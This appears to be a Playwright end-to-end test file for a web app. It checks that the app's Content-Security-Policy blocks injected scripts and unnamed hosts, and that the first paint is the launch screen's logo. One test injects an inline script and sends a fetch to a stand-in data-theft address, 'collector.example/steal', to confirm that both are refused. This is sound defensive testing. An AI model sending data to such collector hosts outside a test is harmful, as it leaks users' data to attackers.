// The app's own page (index.html, the device's real services) against the sample back end: it
// starts under its Content-Security-Policy, and its first paint is content.
import type { Page } from '@playwright/test';
import { CityChoicePage } from './pages/city_choice_page';
import { expect, test, type BackEnd } from './support/fixtures';

/**
 * Opens the built app's own page, its configuration pointing at this test's back end (the
 * served one names the usual local port).
 */
async function openApp(page: Page, backEnd: BackEnd, options: { waitUntil?: 'commit' } = {}) {
  await page.route('**/assets/cfg/configurations.json', (route) =>
    route.fulfill({
      json: { api_base_url: `${backEnd.url}api/`, base_url: backEnd.url },
    }),
  );
  await page.goto(process.env['E2E_APP_URL'] ?? '', options);
}

/** What the policy refused, as "directive address", from the page's first script on. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const refused: string[] = [];
    Reflect.set(window, '__refused', refused);
    document.addEventListener('securitypolicyviolation', (event) =>
      refused.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  return () => page.evaluate(() => [...(Reflect.get(window, '__refused') as string[])]);
}

test('the app starts under its Content-Security-Policy, which refuses what it does not name', async ({
  page,
  backEnd,
}) => {
  const refused = await watchViolations(page);
  await openApp(page, backEnd);
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  // Besides the app, only the Google map's script (cities on Google Maps); no sign-in client
  // without its id.
  expect(policy).toContain("script-src 'self' https://maps.googleapis.com;");
  expect(policy).toMatch(/frame-src 'self' [^;]*http:\/\/127\.0\.0\.1:\*/);
  expect(policy).toMatch(/connect-src 'self' [^;]*http:\/\/127\.0\.0\.1:\*/);

  await new CityChoicePage(page).expectStates(['Minas Gerais']);
  expect(await refused()).toEqual([]);

  // Markup that slipped into the page runs nothing, and nothing reaches an unnamed site.
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__injectedRan = true';
    document.body.append(script);
    const sent = await fetch('https://collector.example/steal').then(
      () => 'sent',
      () => 'refused',
    );
    return { ran: Reflect.get(window, '__injectedRan') === true, sent };
  });
  expect(outcome).toEqual({ ran: false, sent: 'refused' });
  await expect
    .poll(refused)
    .toEqual(
      expect.arrayContaining([
        'script-src-elem inline',
        'connect-src https://collector.example/steal',
      ]),
    );
});

test('the first paint is the launch screen with the app’s logo', async ({ page, backEnd }) => {
  await page.addInitScript(() => {
    const paints: { url: string; onLaunchScreen: boolean }[] = [];
    Reflect.set(window, '__paints', paints);
    new PerformanceObserver((list) => {
      for (const entry of list.getEntries() as LargestContentfulPaint[]) {
        paints.push({
          url: entry.url,
          onLaunchScreen: entry.element?.closest('[data-launch-screen]') != null,
        });
      }
    }).observe({ type: 'largest-contentful-paint', buffered: true });
  });
  // The app's code waits until the page has painted, as on a slow network.
  let release: () => void = () => undefined;
  const painted = new Promise<void>((resolve) => (release = resolve));
  await page.route('**/*.js', async (route) => {
    await painted;
    await route.fallback();
  });
  await openApp(page, backEnd, { waitUntil: 'commit' });
  const paints = () =>
    page.evaluate(() => [...(Reflect.get(window, '__paints') as { url: string }[])]);
  await expect.poll(async () => (await paints()).length).toBeGreaterThan(0);
  release();

  const [first] = await paints();
  expect(first).toEqual({
    url: expect.stringMatching(/\/assets\/img\/logo\.png$/),
    onLaunchScreen: true,
  });
  await expect(page.getByTestId('splash')).toBeVisible();
});
